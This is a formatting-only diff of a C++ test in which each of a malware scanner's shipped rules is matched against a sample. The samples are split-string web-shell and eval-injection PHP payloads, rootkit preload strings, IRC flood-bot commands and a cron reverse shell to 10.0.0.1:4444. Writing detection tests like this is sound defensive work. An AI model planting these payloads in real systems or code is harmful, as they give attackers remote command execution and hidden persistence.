@@ -49,14 +49,15 @@ TEST_F(ShippedRulesTest, EveryRuleFindsItsHarmlessSample) {
       {"php injection",
        std::string("<?php echo 1; ?>\n<?php @eval(base64_") + "decode($_POST['k'])); ?>\n",
        "PHP.Inject.EvalRequest", 0, 1},
-      {"php shell", std::string("<?php system($_") + "GET['cmd']); ?>\n",
-       "PHP.WebShell.ShellExec", 0, 0},
+      {"php shell", std::string("<?php system($_") + "GET['cmd']); ?>\n", "PHP.WebShell.ShellExec",
+       0, 0},
       {"preload hider",
        elf + "/etc/ld.so." + "preload" + '\0' + "readdir" + '\0' + "process_to_" + "filter",
        "Linux.Rootkit.PreloadHider", 0, 0},
       {"irc bot", std::string("NICK x\nJOIN #") + "c\nPRIVMSG #c :UDP" + "FLOOD 1.2.3.4\n",
        "Linux.Bot.IrcFlood", 0, 0},
-      {"cron reverse shell", std::string("* * * * * root bash -i >& /dev/") + "tcp/10.0.0.1/4444 0>&1\n",
+      {"cron reverse shell",
+       std::string("* * * * * root bash -i >& /dev/") + "tcp/10.0.0.1/4444 0>&1\n",
        "Linux.Backdoor.ReverseShell", 0, 1},
   };
   int i = 0;
